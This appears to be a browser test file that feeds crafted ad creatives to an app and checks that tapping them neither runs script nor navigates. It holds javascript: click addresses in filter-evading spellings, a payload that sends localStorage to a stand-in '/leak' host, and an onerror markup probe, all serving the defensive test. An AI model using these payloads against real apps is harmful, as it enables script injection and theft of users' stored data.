/*
 * Feeds made-up ad creatives to the app in a browser and checks what a tap does with their click
 * address. A route per placement answers with a creative whose `clickUrl` the test picks, and the
 * tap helper then walks from the home screen into a category and back, calling the test's check
 * after every tap. The routes must be in place before the walk, because the walk itself opens the
 * home screen where the first ads load.
 */
import { expect, test, type Page } from './support/test';
import { back, groupItems, interstitialLoaded, openHome, topScreen } from './support/app';

const placements = {
  banner: '412763590218847_412763590219851',
  native: '412763590218847_412763590220374',
  interstitial: '412763590218847_412763590220918',
} as const;

type Format = keyof typeof placements;

const LANDING = 'https://advertiser.example/landing';
/** What a script click address would do: mark the page and send the app's storage to another host. */
const SCRIPT = 'window.top.ranAdScript = true; fetch("http://127.0.0.1:9/leak?" + encodeURIComponent(JSON.stringify(localStorage)))';

/** Stands in for the ad server: every placement answers a creative of the test's with `clickUrl`. */
async function serveCreatives(page: Page, clickUrl: (format: Format) => string): Promise<void> {
  for (const [format, id] of Object.entries(placements) as [Format, string][]) {
    await page.route(`**/ads/${id}`, (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          format,
          advertiser: 'Crafted advertiser',
          title: `Crafted ${format}`,
          body: '<img src="x" onerror="window.top.ranAdScript = true">',
          callToAction: 'Open',
          imageUrl: '',
          clickUrl: clickUrl(format),
        }),
      }),
    );
  }
}

/** Taps each format's title: the banner and the native ad on the home screen, then the interstitial of a category visit. */
async function tapEveryFormat(page: Page, afterTap: (format: Format) => Promise<void>): Promise<void> {
  await openHome(page);
  for (const format of ['banner', 'native'] as const) {
    await topScreen(page).getByText(`Crafted ${format}`).tap();
    await afterTap(format);
  }
  // Starts waiting before the tap that opens the category, so that a load which finishes quickly
  // is not missed; it is awaited before going back.
  const loaded = interstitialLoaded(page);
  await groupItems(page)[0].first().tap();
  await expect(topScreen(page).locator('.category')).toBeVisible();
  await loaded;
  await back(page);
  const interstitial = page.getByRole('dialog', { name: 'Advertisement' });
  await interstitial.getByText('Crafted interstitial').tap();
  await afterTap('interstitial');
}

test('a script click address, however it is written, runs nothing and navigates nowhere on any format', async ({ page, context }) => {
  // A URL parser strips leading spaces and control characters, drops tabs and line breaks, and
  // ignores the case of the scheme, so all three spellings parse as `javascript:` addresses.
  const spellings: Record<Format, string> = {
    banner: `javascript:${SCRIPT}`,
    native: `  \t JaVaScRiPt:${SCRIPT}`,
    interstitial: `\u0001\u0010java\nscript:${SCRIPT}`,
  };
  await serveCreatives(page, (format) => spellings[format]);
  const leaks: string[] = [];
  context.on('request', (request) => {
    if (request.url().includes('/leak')) leaks.push(request.url());
  });
  const tabs: string[] = [];
  context.on('page', (tab) => tabs.push(tab.url()));

  await tapEveryFormat(page, async () => {
    // Something that must not happen cannot be polled for, so a fixed pause gives a navigation or
    // script time to show itself.
    await page.waitForTimeout(300);
    expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/$/);
  });

  // The creative's body sets the same mark through `onerror`, so this also fails if ad text is
  // rendered as markup.
  expect(await page.evaluate(() => Reflect.get(window, 'ranAdScript'))).toBeUndefined();
  expect(leaks).toEqual([]);
  expect(tabs).toEqual([]);
  await expect(page.getByRole('dialog', { name: 'Advertisement' })).toContainText('<img src="x"');
});

test('an https click address opens in a browser tab through the launcher, the app staying where it was', async ({ page, context }) => {
  // Routed on the context, because a route on `page` would not cover the tabs the taps open.
  await context.route('https://advertiser.example/**', (route) => route.fulfill({ contentType: 'text/html', body: '<title>landing</title>' }));
  await serveCreatives(page, (format) => `${LANDING}?from=${format}`);

  await tapEveryFormat(page, async (format) => {
    await expect.poll(() => context.pages().map((tab) => tab.url())).toContain(`${LANDING}?from=${format}`);
    // The new tab may have come to the front, and the next tap belongs to the app's page.
    await page.bringToFront();
    expect(page.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/$/);
  });
  // The app's page and one tab for each of the three formats: 1 + 3 = 4.
  expect(context.pages()).toHaveLength(4);
});
